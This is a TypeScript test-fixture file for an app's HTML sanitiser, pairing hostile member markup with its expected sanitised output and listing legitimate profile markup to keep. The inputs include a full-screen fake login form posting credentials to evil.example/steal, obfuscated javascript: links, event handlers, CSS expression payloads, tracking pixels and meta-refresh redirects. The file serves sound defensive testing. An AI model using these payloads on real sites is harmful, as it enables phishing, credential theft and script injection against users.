// Markup cases of the sanitiser, shared by its unit test (DOM emulation) and its
// browser test (the real engine). Member texts reach the app with their numeric
// references decoded, so each input is what a member can write.

export const FIXTURE_SITE = 'https://site.test';

/** [what, markup, what is left] with FIXTURE_SITE as the site. */
export const ATTACKS: ReadonlyArray<readonly [string, string, string]> = [
  [
    'a full-screen sign-in form',
    '<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post">' +
      '<input name="login"><input name="password" type="password"><button type="submit">Accedi</button></form></div>',
    '<div>Accedi</div>',
  ],
  [
    'controls without a form',
    '<input type="image" src="https://evil.example/i.png"><select><option>uno</option></select><textarea>due</textarea><button>tre</button>fine',
    'trefine',
  ],
  [
    'frames, objects and embeds',
    '<iframe src="https://evil.example/"></iframe><frameset><frame src="x"></frameset><object data="x.swf">o</object><embed src="y">dopo',
    'dopo',
  ],
  ['a page-wide overlay by style', '<span style="color:red; position:fixed; top:0; width:100vw; height:100vh">x</span>', '<span>x</span>'],
  ['a cover by the page\'s own layout classes', '<div class="ion-page rich-red md ion-color">x</div>', '<div class="rich-red">x</div>'],
  [
    'styles that fetch or run',
    '<p style="color:red;background:url(https://evil.example/t.gif)">a</p><b style="color: expression(alert(1))">b</b><i style="COLOR:#e75480;">c</i>',
    '<p>a</p><b>b</b><i style="color:#e75480">c</i>',
  ],
  [
    'event handlers',
    '<b onclick="x()" onmouseover="y()">b</b><a href="/x" onfocus="z()" tabindex="1">a</a><p onpointerenter="w()">p</p>',
    '<b>b</b><a href="/x">a</a><p>p</p>',
  ],
  [
    'script links and links to another host without a scheme',
    '<a href="javascript:alert(1)">1</a><a href=" JaVaScRiPt:alert(1)">2</a><a href="java&#9;script:alert(1)">3</a>' +
      '<a href="data:text/html,x">4</a><a href="//evil.example/login">5</a><a href="/\\evil.example/login">6</a><a href="vbscript:x">7</a>',
    '<a>1</a><a>2</a><a>3</a><a>4</a><a>5</a><a>6</a><a>7</a>',
  ],
  [
    'images of another host, and images that only look like the site\'s',
    '<img src="https://evil.example/pixel.gif?r=1"><img src="//evil.example/p.gif"><img src="http://site.test/a.jpg">' +
      '<img src="https://site.test.evil.example/a.jpg"><img src="https://me@site.test/a.jpg"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">' +
      '<img srcset="https://evil.example/s.jpg 1x"><img src="a.jpg">',
    '<span class="rich-image-blocked"></span>'.repeat(8),
  ],
  [
    'media and sources that fetch',
    '<video poster="https://evil.example/p.jpg" src="https://evil.example/v.mp4"></video><picture><source srcset="https://evil.example/s.jpg"></picture>' +
      '<link rel="stylesheet" href="https://evil.example/s.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">x',
    'x',
  ],
  ['code and styles', 'a<script>alert(1)</script><style>body{display:none}</style><template><b>t</b></template><noscript><b>n</b></noscript>x', 'ax'],
  [
    'icons that fetch their picture or name an icon of their own',
    '<ion-icon name="location-sharp" src="https://evil.example/a.svg" icon="https://evil.example/b.svg" onclick="x()"></ion-icon>' +
      '<ion-icon name="logo-paypal"></ion-icon><ion-icon></ion-icon><ion-icon name="male" color="primary&quot; onload=&quot;x"></ion-icon>',
    '<ion-icon name="location-sharp"></ion-icon><ion-icon name="male"></ion-icon>',
  ],
  ['SVG and MathML', '<svg><a href="javascript:alert(1)"><text>x</text></a><image href="https://evil.example/i.png"/></svg><math><mi>y</mi></math>z', 'z'],
  ['ids and data attributes', '<p id="app" data-v-1234="" name="location">x</p>', '<p>x</p>'],
];

/** [what, markup, what is left] of the site's and the app's own markup, with FIXTURE_SITE as the site. */
export const KEPT: ReadonlyArray<readonly [string, string, string]> = [
  [
    'the site\'s profile page, its images made addresses of the site',
    '<div class="profile-page" id="profile-page-7"><div class="profile-section profile-self"><h4>Sono/Siamo</h4>' +
      '<p class="profile-kind profile-kind-6"><img alt="Donna" src="/img/announce/Icons/user_female.png"></img> Coppia (41 / 39)</p></div>' +
      '<div class="profile-section profile-looking-for"><h4>Ci piace</h4><ul class="profile-kinds"><li class="profile-kind profile-kind-5">Donne</li></ul></div></div>',
    '<div class="profile-page"><div class="profile-section profile-self"><h4>Sono/Siamo</h4>' +
      '<p class="profile-kind profile-kind-6"><img alt="Donna" src="https://site.test/img/announce/Icons/user_female.png"> Coppia (41 / 39)</p></div>' +
      '<div class="profile-section profile-looking-for"><h4>Ci piace</h4><ul class="profile-kinds"><li class="profile-kind profile-kind-5">Donne</li></ul></div></div>',
  ],
  [
    'the rewritten profile page',
    '<div class="profile-location"><b>Luogo</b><br>Milano</div><ion-icon name="female" class="gender-icon" style="color:#e75480"></ion-icon>',
    '<div class="profile-location"><b>Luogo</b><br>Milano</div><ion-icon name="female" class="gender-icon" style="color:#e75480"></ion-icon>',
  ],
  [
    'age lines and nicks in colour',
    '<span class="age-blue" style="color:#3b7ddd">\u2642 41</span>Vuoi bloccare <span class="nick" style="color:red">anna</span>?',
    '<span class="age-blue" style="color:#3b7ddd">\u2642 41</span>Vuoi bloccare <span class="nick" style="color:red">anna</span>?',
  ],
  [
    'a photo of the site by its full address, links and formatting',
    '<img src="https://site.test/tarvo1/users/7/images/a.jpg" width="9000" height="9000"><a href="https://www.example.org/eventi/1/2_3/">evento</a>' +
      '<a href="mailto:staff@velamore.example">staff</a><em>a</em><strong>b</strong><u>c</u><s>d</s><small>e</small><sup>f</sup><ol><li>g</li></ol>',
    '<img src="https://site.test/tarvo1/users/7/images/a.jpg"><a href="https://www.example.org/eventi/1/2_3/">evento</a>' +
      '<a href="mailto:staff@velamore.example">staff</a><em>a</em><strong>b</strong><u>c</u><s>d</s><small>e</small><sup>f</sup><ol><li>g</li></ol>',
  ],
];

/** [site, image address, kept as] for a site server with a base path; null when blocked. */
export const SITE_IMAGES: ReadonlyArray<readonly [string | undefined, string, string | null]> = [
  ['https://example.test/velamore', '/img/x.png', 'https://example.test/velamore/img/x.png'],
  ['https://example.test/velamore', 'https://example.test/velamore/users/1/a.jpg', 'https://example.test/velamore/users/1/a.jpg'],
  ['https://example.test/velamore', 'https://example.test/other/a.jpg', null],
  ['https://example.test/velamore', 'https://example.test/velamorex/a.jpg', null],
  [undefined, '/tarvo1/a.jpg', '/tarvo1/a.jpg'],
  [undefined, 'https://site.test/tarvo1/a.jpg', null],
];
